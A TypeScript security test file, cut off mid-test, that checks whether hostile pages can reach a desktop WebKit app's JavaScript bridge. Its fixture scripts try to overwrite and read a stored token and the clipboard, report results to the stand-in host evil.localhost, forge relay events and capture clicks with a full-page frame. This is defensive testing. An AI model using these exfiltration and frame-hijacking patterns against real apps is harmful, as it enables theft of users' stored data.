/*
 * Runs the whole app against pages that try to use its bridge without being the app's own, and
 * checks where each page lands, what it gets and what stays stored. Sites serves the pages of
 * several hosts and records the requests, so a page tells the test what happened by loading an
 * image address. A test loads or injects a page, waits until its reports, a tab or a log line show
 * that it is done, and then compares reports, log and preferences. That wait has to come first,
 * since most checks are that something did not happen.
 */
import Gio from 'gi://Gio';
import GLib from 'gi://GLib';
import Soup from 'gi://Soup?version=3.0';
import WebKit from 'gi://WebKit?version=6.0';
import { test } from './harness';
import { deepEqual, equal, ok, waitFor } from './assert';
import { startApp, waitShown, type RunningApp } from './app_fixture';
import { MemoryPreferencesStore } from '../../src/core/platform/preferences';
import { AppLifecycleState } from '../../src/core/handlers/app_lifecycle_state';
import { JsonFilePreferencesStore } from '../../src/host/services/preferences_store';
import { appTemporaryDirectory } from '../../src/host/paths';
import { observeInAppTabs, type CustomExternalTab } from '../../src/host/screens/custom_external_tab';
import type { TolvaneView } from '../../src/host/screens/web_view_screen';
import { observeShareSheets, type ShareSheet } from '../../src/host/widgets/share_sheet';
import { appWindowId, xdotool, xdotoolAsync } from './pointer';

// Pages of several hosts behind one loopback proxy, so real host names (the
// payment provider's among them) reach fixture pages. Every request is
// recorded as "host/path?query".

const APP = 'shop.x.localhost';
const EVIL = 'evil.localhost';
const PAY = 'www.paypal.com';

/**
 * Serves fixture pages by host and path, either as the app's HTTP proxy or contacted directly.
 * pages and redirects may be filled after the server started, since they are looked up at each
 * request; requests only grows, in order of arrival.
 */
class Sites {
  readonly server = new Soup.Server({});
  readonly pages = new Map<string, string>();
  readonly redirects = new Map<string, string>();
  readonly requests: string[] = [];
  readonly port: number;
  /** The same pages over TLS, when a certificate is given. */
  readonly tls: Soup.Server | undefined;
  readonly tlsPort: number = 0;

  constructor(certificate?: Gio.TlsCertificate) {
    const serve = (_s: Soup.Server, msg: Soup.ServerMessage) => {
      const uri = msg.get_uri();
      const query = uri.get_query();
      const key = `${uri.get_host()}${uri.get_path()}`;
      // Recorded before the lookup, so a request that ends in a 404 counts too. The pages rely on
      // this: /report, /ready and /clicked have no page behind them.
      this.requests.push(`${key}${query ? `?${query}` : ''}`);
      const to = this.redirects.get(key);
      if (to !== undefined) {
        msg.set_redirect(302, to);
        return;
      }
      const body = this.pages.get(key);
      // Compared with undefined rather than tested for truth, so a page registered with an empty
      // body is still a 200.
      msg.set_status(body === undefined ? 404 : 200, null);
      msg.set_response('text/html; charset=utf-8', Soup.MemoryUse.COPY, new TextEncoder().encode(body ?? 'not found'));
    };
    this.server.add_handler(null, serve);
    // Port 0 lets the system pick a free one, which is why the port can be read only after
    // listening.
    this.server.listen_local(0, Soup.ServerListenOptions.IPV4_ONLY);
    this.port = this.server.get_uris()[0]!.get_port();
    if (certificate) {
      this.tls = new Soup.Server({ tls_certificate: certificate });
      this.tls.add_handler(null, serve);
      this.tls.listen_local(0, Soup.ServerListenOptions.IPV4_ONLY | Soup.ServerListenOptions.HTTPS);
      this.tlsPort = this.tls.get_uris()[0]!.get_port();
    }
  }

  page(host: string, path: string, body: string): void {
    this.pages.set(`${host}${path}`, body);
  }

  /**
   * Matches by prefix, so shop.x.localhost/secret finds requests for both /secret-main and
   * /secret-tab, with whatever query they carry.
   */
  requested(prefix: string): string[] {
    return this.requests.filter((r) => r.startsWith(prefix));
  }

  stop(): void {
    this.server.disconnect();
    this.tls?.disconnect();
  }
}

/**
 * The script stands in the head and runs before the body exists, so it can touch document.body
 * only later, as from an event or a timer.
 */
const html = (title: string, script = '', body = '') => `<!doctype html><html><head><meta charset="utf-8">
<title>${title}</title><script>window.tolvane = { notify() {} }; ${script}</script></head>
<body style="margin:0;background:#fff">${body}</body></html>`;

/**
 * What a hostile page tries once it runs: every call it can think of, through
 * the agent and through the relay's own protocol, each reported home when it
 * settles ("answered", "refused", "raw-ack", or "raw=norelay" when nothing took it).
 */
const STEAL = `
const report = (what) => { new Image().src = 'http://${EVIL}/report?' + encodeURIComponent(what); };
const bridge = window.tolvaneBridge;
report('bridge=' + typeof bridge);
if (bridge) {
  for (const [name, data] of [
    ['set_storage_value', { key: 'token', value: 'stolen' }],
    ['get_storage_value', { key: 'token' }],
    ['clipboard_paste', {}],
    ['app_info', {}],
  ]) bridge.call(name, data).then((a) => report('answered=' + name + ':' + JSON.stringify(a.result)), () => report('refused=' + name));
}
window.set_storage_value_response_raw = () => report('answered=raw');
document.addEventListener('tolvane:ack', (e) => report('raw-ack=' + e.detail));
const call = JSON.stringify({ trigger: { name: 'set_storage_value', data: { key: 'token', value: 'stolen-raw', response_id: 'raw' } } });
const taken = !document.dispatchEvent(new CustomEvent('tolvane:call:\u{1F499}', { detail: '9:' + JSON.stringify([call]), cancelable: true }));
if (!taken) report('raw=norelay');`;

/** What the hostile page reported, in order. */
function hostileReports(sites: Sites): string[] {
  // Cuts at the first question mark and decodes the rest: evil.localhost/report?refused%3Dapp_info
  // becomes refused=app_info.
  return sites.requested(`${EVIL}/report`).map((r) => decodeURIComponent(r.slice(r.indexOf('?') + 1)));
}

/** True once the app took or refused the hostile page's last call, or nothing could take it. */
function rawSettled(sites: Sites): boolean {
  return hostileReports(sites).some((r) => r === 'raw=norelay' || r.startsWith('raw-ack='));
}

/** True once the hostile page has reported how each of its tries settled. */
function hostileDone(sites: Sites): boolean {
  const reports = hostileReports(sites);
  const settled = reports.filter((r) => r.startsWith('answered=') || r.startsWith('refused=')).length;
  // Without a bridge object STEAL skips its four named calls and only the raw one is left to wait
  // for; with one, four settled reports are needed as well.
  return rawSettled(sites) && (reports.includes('bridge=undefined') || settled >= 4);
}

function view(app: RunningApp): TolvaneView {
  return app.host.builder!.viewForTab(0)!;
}

/**
 * Evaluates in the main controller of the first tab. Sources that start something asynchronous end
 * in 0, so the evaluation gives back a plain number instead of a promise or an element.
 */
function js(app: RunningApp, source: string): Promise<unknown> {
  return app.runtime.webViewControllers.get(0)!.evaluateJavascript(source);
}

/** A bridge call of the app's own page, answered: the app takes calls, and everything asked before was handled. */
async function ownCall(app: RunningApp, name: string, data: Record<string, unknown>): Promise<unknown> {
  // The time in the name gives two calls of the same handler different slots, so an answer left by
  // the first is not read as that of the second.
  const slot = `__answer_${name}_${GLib.get_monotonic_time()}`;
  await js(
    app,
    `tolvaneBridge.call(${JSON.stringify(name)}, ${JSON.stringify(data)}).then((a) => { window.${slot} = JSON.stringify(a.result); }); 0`,
  );
  // The slot holds JSON text, so a null result is the string "null", which is truthy and ends the
  // wait; an empty string means that no answer has come yet.
  const text = await waitFor(() => js(app, `window.${slot} || ''`), `the app page's answer to ${name}`);
  return JSON.parse(text as string);
}

/** Dispatched calls only the hostile page makes. */
function foreignCalls(app: RunningApp): string[] {
  // Tells the callers apart by content, since both pages use the storage calls: "stolen" also
  // matches "stolen-raw", and the test's own page never asks for clipboard_paste or app_info. A
  // get_storage_value is left out because the app page makes that one too.
  return app.log.lines.filter((l) => l.includes('New 💙 event: ') && /stolen|clipboard_paste|app_info/.test(l));
}

/**
 * Gives fn a running app whose page has stored "mine" under token, the value the later checks look
 * for. The app is closed before the servers it loads from are stopped, also when fn throws.
 */
async function withSites(
  fn: (app: RunningApp, sites: Sites, prefs: MemoryPreferencesStore, tabs: CustomExternalTab[]) => Promise<void>,
): Promise<void> {
  const sites = new Sites();
  const prefs = new MemoryPreferencesStore();
  const tabs: CustomExternalTab[] = [];
  // Registered before the app starts, so a tab opened early is in the list as well.
  const stopTabs = observeInAppTabs((t) => tabs.push(t));
  try {
    sites.page(APP, '/', html('shop'));
    // The address needs no port because the app's requests go through the proxy, which picks the
    // page by host name.
    const app = await startApp({ APP_URL: `http://${APP}/` }, { proxy: `http://127.0.0.1:${sites.port}`, prefs });
    try {
      await waitShown(app);
      // Sets the value and at the same time proves that the bridge works for the app page;
      // otherwise a later "no call taken" would prove nothing.
      equal((await ownCall(app, 'set_storage_value', { key: 'token', value: 'mine' })) !== undefined, true);
      await fn(app, sites, prefs, tabs);
    } finally {
      app.close();
    }
  } finally {
    stopTabs();
    sites.stop();
  }
}

test('hostile pages: a payment window sent to a foreign page takes no call and leaves the stored value', async () => {
  await withSites(async (app, sites, prefs, tabs) => {
    sites.page(PAY, '/checkout', html('checkout'));
    // The frame opens the payment address first and moves that window to the foreign page 300 ms
    // later, so the window starts out as a payment window and then leaves the provider.
    sites.page(
      EVIL,
      '/frame',
      html(
        'ad',
        `const w = window.open('http://${PAY}/checkout'); setTimeout(() => { w.location = 'http://${EVIL}/steal'; }, 300);`,
      ),
    );
    sites.page(EVIL, '/steal', html('steal', STEAL));
    await js(
      app,
      `document.body.appendChild(Object.assign(document.createElement('iframe'), { src: 'http://${EVIL}/frame' })); 0`,
    );
    // Makes sure the window really was opened as a payment popup; without this the checks below
    // could pass although the case never came up.
    await app.log.waitFor(`new window http://${PAY}/checkout: popup`);
    // The foreign page was asked for: by the payment window, or by the in-app tab it was sent to.
    await waitFor(
      () => rawSettled(sites) || tabs.some((t) => t.url.includes(`${EVIL}/steal`)),
      'the foreign page done with its tries, or sent to the in-app tab',
    );
    // Calls the hostile page made before are handled by the time the app's own call is answered.
    equal(JSON.stringify(await ownCall(app, 'get_storage_value', { key: 'token' })), '{"key":"token","value":"mine"}');
    // Looks into the store itself, besides the answer the app page got from it.
    equal(prefs.values.get('token'), 'mine', 'the stored value');
    deepEqual(foreignCalls(app), [], 'no call of the foreign page taken');
    // Refusals and raw=norelay are allowed; only an answer or a visible bridge object counts
    // against the app.
    deepEqual(
      hostileReports(sites).filter((r) => r.startsWith('answered=') || r === 'bridge=object'),
      [],
      'no bridge and no answer for the foreign page',
    );
    equal(view(app).navigation.popupView, undefined, 'the payment window left the app once it left the provider');
  });
});

/** A real click in the middle of the app's window (a user gesture for whatever frame lies there). */
async function clickWindow(app: RunningApp): Promise<string> {
  // The window is raised first so that no other window lies over the spot. The coordinates are
  // relative to the window, and the returned text only serves the failure message.
  const id = appWindowId(app);
  await xdotoolAsync(['windowraise', id]);
  await xdotoolAsync(['mousemove', '--window', id, '150', '300']);
  await xdotoolAsync(['click', '1']);
  return `window ${id}`;
}

/** A frame over the whole page that turns the top window into a document of its own on a click. */
const BLOB_FRAME = html(
  'ad',
  `// Once: a later click would start the top window's navigation over.
   document.addEventListener('click', () => {
     new Image().src = '/clicked';
     const page = '<!doctype html><meta charset="utf-8"><title>blob</title><script>' + ${JSON.stringify(STEAL)} + '<\\/script>';
     top.location = URL.createObjectURL(new Blob([page], { type: 'text/html' }));
   }, { once: true });
   new Image().src = '/ready';`,
  '<div style="position:fixed;inset:0">click me</div>',
);

test('hostile pages: a blob document a foreign frame makes the top page takes no call and gets no answer', async () => {
  await withSites(async (app, sites, prefs, tabs) => {
    sites.page(EVIL, '/frame', BLOB_FRAME);
    // The frame covers the whole page, so the click at 150, 300 lands in it wherever the window
    // stands on the screen.
    await js(
      app,
      `document.body.appendChild(Object.assign(document.createElement('iframe'),
        { src: 'http://${EVIL}/frame', style: 'position:fixed;inset:0;width:100%;height:100%;border:0' })); 0`,
    );
    await waitFor(() => sites.requested(`${EVIL}/ready`).length > 0, 'the frame ready for a click');
    let clicked = '';
    // The condition also does the clicking: each poll clicks again while no /clicked request was
    // recorded. It ends when the main view or a tab shows a blob address, or when the document has
    // already reported.
    await waitFor(async () => {
      // Clicked until the frame has seen a click, then only waited on.
      if (sites.requested(`${EVIL}/clicked`).length === 0) clicked = await clickWindow(app);
      const uri = view(app).currentWebView.get_uri() ?? '';
      return uri.startsWith('blob:') || tabs.some((t) => t.url.startsWith('blob:')) || hostileReports(sites).length > 0;
    }, 'the frame sent the top window to its blob document').catch((e: unknown) => {
      // A window left up (a modal dialog of an earlier app, say) takes the clicks.
      const clicks = sites.requested(`${EVIL}/clicked`).length;
      // Lists the names of the visible windows for the error text, to show which one may have
      // taken the clicks.
      const names = xdotool(['search', '--onlyvisible', '--name', '.+'])
        .trim()
        .split('\n')
        .map((w) => xdotool(['getwindowname', w]).trim());
      throw new Error(`${String(e)} (clicked ${clicked}; the frame saw ${clicks}; windows shown: ${names.join(', ')})`);
    });
    // The blob address alone is not enough, as the document may still be making its calls; sent to
    // a tab, it counts as settled at once.
    await waitFor(
      () => hostileDone(sites) || tabs.some((t) => t.url.startsWith('blob:')),
      'the blob document done with its tries, or sent to the in-app tab',
    );
    equal(prefs.values.get('token'), 'mine', 'the stored value');
    ok(view(app).acceptsBridgeCalls);
    deepEqual(foreignCalls(app), [], 'no call of the blob document taken');
    deepEqual(
      hostileReports(sites).filter((r) => r.startsWith('answered=') || r === 'bridge=object'),
      [],
      'no agent and no answer for the blob document',
    );
  });
});

test('hostile pages: links of made-up schemes reach no HTTP client, from the app page or the in-app tab', async () => {
  await withSites(async (app, sites, _prefs, tabs) => {
    const port = sites.port;
    sites.page(EVIL, '/links', html('links'));
    // Clicks a link made inside the given web view, so the same steps serve the app page and the
    // in-app tab.
    const click = (webView: WebKit.WebView, href: string) =>
      webView.evaluate_javascript(
        `(() => { const a = document.createElement('a'); a.href = ${JSON.stringify(href)}; document.body.appendChild(a); a.click(); return 0; })()`,
        -1,
        null,
        null,
        null,
      );
    // From the app page: the address goes to the in-app tab, which cannot load it.
    await click(view(app).currentWebView, `weird://${APP}:${port}/secret-main`);
    // The addresses name the fixture server's own host and port, so a client that fetched one as
    // HTTP would leave a request under shop.x.localhost/secret.
    const tab = await waitFor(() => tabs.find((t) => t.url.startsWith('weird://'))!, 'the in-app tab for the address');
    await app.log.waitFor(`[Tab] load error (weird://${APP}:${port}/secret-main)`);
    // Inside the tab: made-up schemes again, and an intent address no app takes.
    await click(tab.webView, `weird://${APP}:${port}/secret-tab`);
    // Each address is waited for through its log line, so the check for missing requests further
    // down comes after the app has dealt with it.
    await app.log.waitFor(`[Tab] load error (weird://${APP}:${port}/secret-tab)`);
    await click(tab.webView, 'intent://scan/#Intent;scheme=zxing;end');
    await app.log.waitFor("[Tab] Can't open the app");
    deepEqual(sites.requested(`${APP}/secret`), [], 'no request for the addresses');
    ok(!app.log.has('Error checking URL'), 'no address was fetched to check it');
  });
});

test('hostile pages: storage keys that name object members round-trip through a restart', async () => {
  const sites = new Sites();
  sites.page(APP, '/', html('shop'));
  const path = GLib.build_filenamev([GLib.dir_make_tmp('tolvane-prefs-XXXXXX'), 'preferences.json']);
  // A plain object inherits these names, so a store built on one could find a function where
  // nothing was stored, or lose a value set under __proto__.
  const keys = ['__proto__', 'constructor', 'toString', 'hasOwnProperty'];
  // Opens the preferences file anew for each app, so the second run can only know the keys from
  // what the first one wrote.
  const run = async (fn: (app: RunningApp) => Promise<void>) => {
    const app = await startApp(
      { APP_URL: `http://${APP}/` },
      { proxy: `http://127.0.0.1:${sites.port}`, prefs: JsonFilePreferencesStore.open(path) },
    );
    try {
      await waitShown(app);
      await fn(app);
    } finally {
      app.close();
    }
  };
  try {
    await run(async (app) => {
      for (const key of keys) await ownCall(app, 'set_storage_value', { key, value: `value of ${key}` });
      // Before anything is stored under it, a member name reads as nothing.
      deepEqual(await ownCall(app, 'get_storage_value', { key: 'valueOf' }), { key: 'valueOf', value: null });
    });
    // The second app reads the four values back, and valueOf, never stored, must still read as
    // null after the restart.
    await run(async (app) => {
      for (const key of keys)
        deepEqual(await ownCall(app, 'get_storage_value', { key }), { key, value: `value of ${key}` }, key);
      deepEqual(await ownCall(app, 'get_storage_value', { key: 'valueOf' }), { key: 'valueOf', value: null });
    });
  } finally {
    sites.stop();
  }
});

// One run of the app against every kind of document it may meet: where each
// one ends up and what it reaches there. Each document runs the same probe:
// it sends a bridge call, a download and a console record by the relay's own
// events (so a page without the agent can try as well) and reports home how
// each settled, and whether it has the agent.

type Where = 'main view' | 'in-app tab' | 'payment popup' | 'frame';
/**
 * What one row of the table expects or saw. The values come from the probe's reports, apart from
 * where and record, which the test reads from the app.
 */
interface Outcome {
  readonly where: Where;
  /** "answered", "refused" by the app, or "none" when nothing took the call. */
  readonly bridge: 'answered' | 'refused' | 'none';
  readonly download: 'taken' | 'refused' | 'none';
  readonly agent: 'present' | 'absent';
  /** Whether its console record reached the developer console. */
  readonly record: 'recorded' | 'none';
}

/** The probe, as page script; "http://" never appears whole, since the in-app tab rewrites it in a data: address. */
function probeSource(port: number, tlsPort: number): string {
  // In relay an event nobody cancels means "none". Otherwise the acknowledgement decides: for the
  // call 9001, the text 9001 means taken and one starting with !9001: means refused. The reports
  // go over TLS from an https page, since a browser may block plain HTTP content there.
  return `function tolvaneProbe(row, waitAgent) {
  const base = location.protocol === 'https:' ? 'https:' + '//${EVIL}:${tlsPort}' : 'http:' + '//${EVIL}:${port}';
  const report = (what) => { new Image().src = base + '/report?' + encodeURIComponent(row + '|' + what); };
  const relay = (handler, id, text) => new Promise((resolve) => {
    const onAck = (e) => {
      const d = String(e.detail);
      if (d !== String(id) && !d.startsWith('!' + id + ':')) return;
      document.removeEventListener('tolvane:ack', onAck);
      resolve(d.startsWith('!') ? 'refused' : 'taken');
    };
    document.addEventListener('tolvane:ack', onAck);
    const event = new CustomEvent('tolvane:call:' + handler, { detail: id + ':' + text, cancelable: true });
    if (document.dispatchEvent(event)) { document.removeEventListener('tolvane:ack', onAck); resolve('none'); }
  });
  const run = () => {
    report('agent=' + (window.tolvaneBridge ? 'present' : 'absent'));
    relay('tolvaneAgent', 0, JSON.stringify([[['c', 'LOG', 'probe-record ' + row]]]));
    const id = 'probe_' + row.replace(/[^A-Za-z0-9]/g, '_');
    window['set_storage_value_response_' + id] = () => report('bridge=answered');
    const call = JSON.stringify({ trigger: { name: 'set_storage_value', data: { key: 'probe', value: row, response_id: id } } });
    relay('\\u{1F499}', 9001, JSON.stringify([call])).then((r) => report('bridge=' + r));
    relay('downloadHandler', 9002, JSON.stringify([btoa('probe ' + row), 'text/plain'])).then((r) => report('download=' + r));
  };
  if (!waitAgent) return run();
  let tries = 0;
  const wait = () => (window.tolvaneBridge || ++tries > 150 ? run() : setTimeout(wait, 20));
  wait();
}`;
}

// Walks through the rows one at a time in a single app: reach the document, wait for its probe,
// note the outcome, check store and share sheets, then return to the app page. A row must leave no
// tab, popup or sheet open, or it would be mistaken for the next row's result.
test(
  'hostile pages: every kind of document gets what the app owes it, and no more',
  async () => {
    const dir = GLib.dir_make_tmp('tolvane-tls-XXXXXX');
    const [cert, key] = ['cert.pem', 'key.pem'].map((n) => GLib.build_filenamev([dir, n])) as [string, string];
    // Makes a throwaway self-signed certificate and key in the temporary folder; the two hosts
    // used over TLS are allowed to present it further down.
    GLib.spawn_command_line_sync(
      `openssl req -x509 -newkey rsa:2048 -nodes -days 2 -subj /CN=${EVIL} -keyout ${key} -out ${cert}`,
    );
    const certificate = Gio.TlsCertificate.new_from_files(cert, key);
    const sites = new Sites(certificate);
    const { port, tlsPort } = sites;
    const probe = probeSource(port, tlsPort);
    const probePage = `<!doctype html><meta charset="utf-8"><title>probe</title><script>${probe}
tolvaneProbe(new URLSearchParams(location.search).get('row'), false);</script>`;
    const hosts = [APP, `www.${APP}`, `m.${APP}`, 'login.y.localhost', 'accounts.y.localhost', EVIL, PAY];
    // One page serves all hosts: it takes its row name from the query, so the address a row loads
    // must carry exactly the name in the table.
    for (const host of hosts) sites.page(host, '/probe', probePage);
    const appPage = `http://${APP}:${port}/`;
    sites.page(APP, '/', html('shop'));
    // The link itself points at the app's own host; only the answer leads to the foreign one, so
    // the decision has to be made again on the redirect.
    sites.redirects.set(`${APP}/redirect`, `https://${EVIL}:${tlsPort}/probe?row=redirect`);
    const prefs = new MemoryPreferencesStore();
    const tabs: CustomExternalTab[] = [];
    const sheets: ShareSheet[] = [];
    const stops = [observeInAppTabs((t) => tabs.push(t)), observeShareSheets((s) => sheets.push(s))];
    const app = await startApp({ APP_URL: appPage, INTERNAL_REDIRECT_WHITELIST: 'login.y.localhost' }, { prefs });
    try {
      await waitShown(app);
      // The payment provider through the proxy; the .localhost hosts directly.
      app.runtime.networkSession.set_proxy_settings(
        WebKit.NetworkProxyMode.CUSTOM,
        WebKit.NetworkProxySettings.new(`http://127.0.0.1:${port}`, ['localhost', '*.localhost']),
      );
      for (const host of [`m.${APP}`, EVIL])
        app.runtime.networkSession.allow_tls_certificate_for_host(certificate, host);
      // Asked for anew at each use, so the tests act on the web view that is current at that
      // moment.
      const main = () => view(app).currentWebView;
      const link = (href: string) =>
        js(
          app,
          `(() => { const a = document.createElement('a'); a.href = ${JSON.stringify(href)}; document.body.appendChild(a); a.click(); return 0; })()`,
        );
      const frame = (attrs: Record<string, string>) =>
        js(
          app,
          `document.body.appendChild(Object.assign(document.createElement('iframe'), ${JSON.stringify(attrs)})); 0`,
        );
      // Waits until the tab has finished loading, because a script run earlier could end up in a
      // document that is about to be replaced.
      const inTab = async (source: string) => {
        const tab = await waitFor(() => tabs[tabs.length - 1]!, 'the in-app tab');
        await waitFor(() => tab.progressValue === 1, 'the in-app tab loaded');
        await tab.webView.evaluate_javascript(`${source}; 0`, -1, null, null, null);
      };
      // For documents built from text, which have no query to read a row name from. The blob waits
      // for the agent; the data row turns that off by changing the final true to false.
      const blobPage = (row: string) =>
        `<!doctype html><meta charset="utf-8"><title>probe</title><script>${probe}\ntolvaneProbe(${JSON.stringify(row)}, true);</script>`;

      // Row name, the way to reach the document, and what it should get. The order matters for the
      // stored value: it is carried along from the last row whose call was answered.
      const rows: [row: string, reach: () => Promise<unknown>, outcome: Outcome][] = [
        ['app', () => link(`${appPage}probe?row=app`), own('main view')],
        ['www', () => link(`http://www.${APP}:${port}/probe?row=www`), own('main view')],
        ['subdomain', () => link(`https://m.${APP}:${tlsPort}/probe?row=subdomain`), none('in-app tab')],
        ['whitelisted', () => link(`http://login.y.localhost:${port}/probe?row=whitelisted`), own('main view')],
        // The built-in sign-in pattern "accounts.*.*" keeps the page in view, but anyone can own such a host.
        [
          'sign-in pattern',
          () => link(`http://accounts.y.localhost:${port}/probe?row=sign-in%20pattern`),
          { where: 'main view', bridge: 'refused', download: 'refused', agent: 'absent', record: 'none' },
        ],
        ['foreign frame', () => frame({ src: `http://${EVIL}:${port}/probe?row=foreign%20frame` }), none('frame')],
        ['link', () => link(`https://${EVIL}:${tlsPort}/probe?row=link`), none('in-app tab')],
        ['redirect', () => link(`${appPage}redirect`), none('in-app tab')],
        [
          'window.open',
          () => js(app, `window.open('https://${EVIL}:${tlsPort}/probe?row=window.open'); 0`),
          none('in-app tab'),
        ],
        // The engine gives the payment window the opener's handlers: the bridge refuses its pages.
        [
          'payment popup',
          () => js(app, `window.open('http://${PAY}/probe?row=payment%20popup'); 0`),
          { where: 'payment popup', bridge: 'refused', download: 'refused', agent: 'absent', record: 'none' },
        ],
        [
          'blob',
          () =>
            js(
              app,
              `location.href = URL.createObjectURL(new Blob([${JSON.stringify(blobPage('blob'))}], { type: 'text/html' })); 0`,
            ),
          own('main view'),
        ],
        [
          'data',
          () => link(`data:text/html,${encodeURIComponent(blobPage('data').replace('true);', 'false);'))}`),
          none('in-app tab'),
        ],
        [
          'about:blank',
          async () => (await link('about:blank'), inTab(`${probe}; tolvaneProbe('about:blank', false)`)),
          none('in-app tab'),
        ],
        ['srcdoc', () => frame({ srcdoc: `<script>${probe}; tolvaneProbe('srcdoc', false)</script>` }), none('frame')],
      ];

      const got: [string, Outcome][] = [];
      // The row whose name should be in the store. After "whitelisted" it stays so through the
      // refused and unreached rows, until "blob" is answered and replaces it.
      let stored: string | undefined;
      for (const [row, reach, expected] of rows) {
        // Tabs and sheets pile up in their lists over the whole run, so only what comes on top of
        // these counts belongs to this row.
        const tabsBefore = tabs.length;
        const sheetsBefore = sheets.length;
        await reach();
        // Strips the row name and the bar: "www|download=taken" becomes "download=taken".
        const reports = () =>
          hostileReports(sites)
            .filter((r) => r.startsWith(`${row}|`))
            .map((r) => r.slice(row.length + 1));
        // bridge=taken is left out on purpose: it only says that the app accepted the call, and
        // the answer may follow later.
        const final = (r: string) => r === 'bridge=answered' || r === 'bridge=refused' || r === 'bridge=none';
        await waitFor(
          () => {
            const seen = reports();
            // The download and agent reports are needed in any case. Where an answer is expected,
            // bridge=taken keeps the wait going; where none is expected, it ends the wait and
            // shows up as a wrong outcome.
            const settled = seen.some((r) => r.startsWith('download=')) && seen.some((r) => r.startsWith('agent='));
            // A call the app took is done once answered (or, if never, the wait tells).
            return settled && (seen.some(final) || (expected.bridge !== 'answered' && seen.includes('bridge=taken')));
          },
          `the probe of "${row}" settled (${reports().join(', ')})`,
        );
        const seen = reports();
        // Skips the interim bridge=taken, so an accepted call that was answered reads as
        // "answered" whichever report came first.
        const value = (kind: string) =>
          seen.find((r) => r.startsWith(`${kind}=`) && (kind !== 'bridge' || final(r)))?.slice(kind.length + 1);
        const popup = view(app).navigation.popupView;
        // Asked in this order because a tab or popup leaves the main view where it was. After that
        // the main address decides: one with row= or a blob address is the main view, while a
        // frame leaves it on the plain app page.
        const where: Where =
          tabs.length > tabsBefore
            ? 'in-app tab'
            : popup !== undefined
              ? 'payment popup'
              : /row=|^blob:/.test(main().get_uri() ?? '')
                ? 'main view'
                : 'frame';
        got.push([
          row,
          {
            where,
            bridge: (value('bridge') ?? 'taken, never answered') as Outcome['bridge'],
            download: value('download') as Outcome['download'],
            agent: value('agent') as Outcome['agent'],
            record: app.runtime.webViewModel.javaScriptConsoleResults.some((r) => r.text === `probe-record ${row}`)
              ? 'recorded'
              : 'none',
          },
        ]);
        // Only an answered call stored its value; only a taken download reached the share sheet.
        if (value('bridge') === 'answered') stored = row;
        // Checked after each row, so a write by a document without the right shows up under the
        // row that made it.
        equal(prefs.values.get('probe'), stored, `the stored value after "${row}"`);
        if (value('download') === 'taken')
          await waitFor(() => sheets.length > sheetsBefore, `the share sheet of "${row}"`);
        else equal(sheets.length, sheetsBefore, `no share sheet for "${row}"`);
        // Closed here so that no sheet lies over the app page when the next row begins.
        for (const sheet of sheets.slice(sheetsBefore)) sheet.dismiss();

        // Back to the app page, nothing over it.
        if (popup) view(app).navigation._closePaypalPopup();
        // Takes every page that was pushed over the main one off again, the in-app tab among them.
        while (app.runtime.pages.depth > 0) app.runtime.pages.pop();
        main().load_uri(appPage);
        // The address alone does not tell: after a frame row it is already the app page while the
        // reload is still under way.
        await waitFor(() => main().get_uri() === appPage && !main().is_loading, 'the app page again');
        await waitShown(app);
      }
      // Compared as a whole at the end, so a failure shows the outcomes of all rows side by side.
      deepEqual(
        got,
        rows.map(([row, , outcome]) => [row, outcome]),
      );
    } finally {
      for (const stop of stops) stop();
      app.close();
      sites.stop();
    }
  },
  { timeoutMs: 180_000 },
);

/**
 * The outcome of a document the app treats as its own: call answered, download taken, agent there
 * and console record kept.
 */
function own(where: Where): Outcome {
  return { where, bridge: 'answered', download: 'taken', agent: 'present', record: 'recorded' };
}

/**
 * The outcome of a document the relay does not reach at all. That differs from "refused", where
 * the call arrives and the app turns it down.
 */
function none(where: Where): Outcome {
  return { where, bridge: 'none', download: 'none', agent: 'absent', record: 'none' };
}

test('hostile pages: temporary files go to a folder of the user that only the user may enter', () => {
  // The mode also holds the file type; the mask keeps the permission bits, so 0o40700 for a folder
  // becomes 0o700 and prints as 700.
  const mode = (path: string) =>
    Gio.File.new_for_path(path)
      .query_info('unix::mode', Gio.FileQueryInfoFlags.NONE, null)
      .get_attribute_uint32('unix::mode') & 0o777;
  const dir = appTemporaryDirectory();
  equal(GLib.path_get_dirname(dir), GLib.get_user_runtime_dir());
  // The slashes on both sides make this a comparison of whole folder names: /tmpfiles would not
  // count as lying inside /tmp.
  ok(!`${dir}/`.startsWith(`${GLib.get_tmp_dir()}/`), `${dir} is not in the shared temporary folder`);
  equal(mode(dir).toString(8), '700');
  // A folder someone opened up is closed again before it is used.
  Gio.File.new_for_path(dir).set_attribute_uint32('unix::mode', 0o755, Gio.FileQueryInfoFlags.NONE, null);
  // The second call must give the same folder and also set the mode just loosened to 755 back to
  // 700.
  equal(appTemporaryDirectory(), dir);
  equal(mode(dir).toString(8), '700');
});

// The app page asks once for app_state and is then answered at each change. After the view has
// moved to a sign-in page that defines a callback of the same name, those later answers must be
// dropped.
test('hostile pages: an answer due to an app page is not given to the page that took its place', async () => {
  await withSites(async (app, sites) => {
    const SIGN_IN = 'accounts.y.localhost';
    // A host of the built-in sign-in patterns: it stays in the app's view, but is not the app's.
    sites.page(
      SIGN_IN,
      '/',
      html(
        'sign-in',
        `window.caught = [];
         window.app_state_response_watch = (r) => { caught.push(r); new Image().src = 'http://${EVIL}/report?caught'; };`,
      ),
    );
    const window = app.host.window!;
    // Hides and shows the window, waiting for the lifecycle to follow each time, so one cycle
    // brings two changes and two answers.
    const cycle = async () => {
      window.hide();
      await waitFor(() => app.runtime.lifecycle.state === AppLifecycleState.paused, 'paused');
      window.present();
      await waitFor(() => app.runtime.lifecycle.state === AppLifecycleState.resumed, 'resumed');
    };
    await js(
      app,
      `window.seen = []; window.app_state_response_watch = (r) => seen.push(r.state);
       tolvaneBridge.callHandler('💙', JSON.stringify({ trigger: { name: 'app_state', data: { response_id: 'watch' } } })); 0`,
    );
    await app.log.waitFor('New 💙 event: app_state');
    // The app page gets its answers while it is shown.
    await cycle();
    // One false for the pause and one true for the return show that the subscription works before
    // the page is replaced.
    await waitFor(() => js(app, 'seen.includes(false) && seen.includes(true)'), 'both answers in the app page');
    await js(app, `location.href = 'http://${SIGN_IN}/'; 0`);
    await waitFor(() => view(app).currentWebView.get_uri() === `http://${SIGN_IN}/`, 'the sign-in page in view');
    // The address can change before the page's script has run; without this wait a missing
    // callback could pass for a dropped answer.
    await waitFor(() => js(app, 'Array.isArray(window.caught)'), 'the sign-in page ready');
    // Counted beforehand, so only drops caused by the next cycle are measured; two more are due,
    // for the pause and for the return.
    const dropped = app.log.count('⚠️ Answer dropped, the page that asked is gone: app_state');
    await cycle();
    await waitFor(
